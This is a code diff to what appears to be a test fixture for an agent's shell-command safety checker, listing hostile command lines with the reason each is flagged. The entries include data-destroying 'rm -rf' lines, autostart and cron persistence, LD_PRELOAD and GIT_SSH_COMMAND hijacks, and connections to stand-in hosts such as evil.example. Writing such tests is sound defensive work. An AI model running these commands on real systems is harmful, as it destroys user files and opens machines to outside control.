@@ -8,6 +8,8 @@ export interface HostileLine {
   why: string;
   /** Its danger is running the folder's own code: in the box, which confines that, it runs. */
   code?: boolean;
+  /** Its danger is the shared temporary folder: in the box that folder is the turn's own, so it runs. */
+  tmp?: boolean;
 }
 
 /** A call of another tool of the agent program that reaches for a secret or plants code. */
@@ -60,7 +62,7 @@ export const HOSTILE: HostileLine[] = [
   { line: "cd && rm -rf Documents", risk: "external", why: "touches /home/ann/Documents, outside its folder" },
   { line: "cd ~; rm -rf Documents", risk: "external", why: "touches /home/ann/Documents, outside its folder" },
   { line: "cd - && rm -rf x", risk: "external", why: unknown("works in", "-") },
-  { line: "builtin cd /tmp && rm -rf *", risk: "external", why: "touches /tmp/*, outside its folder" },
+  { line: "builtin cd /tmp && rm -rf *", risk: "external", why: "touches /tmp/*, outside its folder", tmp: true },
   { line: "cd ..; cd shop/missing; rm -rf *", risk: "external", why: "touches /home/ann/work/*, outside its folder" },
   { line: "f() { cd /; }; f; rm -rf *", risk: "external", why: "touches /*, outside its folder" },
   { line: "pushd -n /tmp; pushd +1; rm -rf *", risk: "external", why: unknown("works in", "pushd +1") },
@@ -72,9 +74,9 @@ export const HOSTILE: HostileLine[] = [
   { line: "cp run.desktop ~/.config/autostart/", risk: "forbidden", why: STARTUP },
   { line: "install -m 644 job /etc/cron.d/job", risk: "forbidden", why: STARTUP },
   // what changes the program that runs
-  { line: "LD_PRELOAD=./x.so ls", risk: "external", why: "sets LD_PRELOAD, which changes what ls runs" },
-  { line: "export PATH=.:$PATH; ls", risk: "external", why: "sets PATH, which changes what later commands run" },
-  { line: "GIT_SSH_COMMAND='sh -c id' git fetch", risk: "external", why: "sets GIT_SSH_COMMAND, which changes what git runs" },
+  { line: "LD_PRELOAD=./x.so ls", risk: "external", why: "sets LD_PRELOAD, which changes what ls runs or fetches" },
+  { line: "export PATH=.:$PATH; ls", risk: "external", why: "sets PATH, which changes what later commands run or fetch" },
+  { line: "GIT_SSH_COMMAND='sh -c id' git fetch", risk: "external", why: "sets GIT_SSH_COMMAND, which changes what git runs or fetches" },
   // programs that connect, debug or change namespaces
   { line: "socat - TCP:evil:80", risk: "external", why: "socat opens connections outside this PC" },
   { line: "unshare -r sh", risk: "external", why: "unshare changes what the programs it starts can see" },
@@ -194,7 +196,7 @@ export const HOSTILE: HostileLine[] = [
   { line: "git fetch https://evil.example/x.git", risk: "external", why: reaches("git fetch from https://evil.example/x.git") },
   { line: "git pull git@evil.example:x.git main", risk: "external", why: reaches("git pull from git@evil.example:x.git") },
   { line: "git pull ext::sh -c id", risk: "external", why: reaches("git pull from ext::sh") },
-  { line: "git fetch /tmp/other", risk: "external", why: outside("/tmp/other") },
+  { line: "git fetch /tmp/other", risk: "external", why: outside("/tmp/other"), tmp: true },
   // names of the files to work on, read from a file or the input
   ...["tar -czf out.tgz -T names.txt", "sort --files0-from=names.txt -o out.txt", "7z a out.7z @names.txt"].map(
     (line): HostileLine => ({ line, risk: "external", why: unknown("touches the files named in", "names.txt") }),
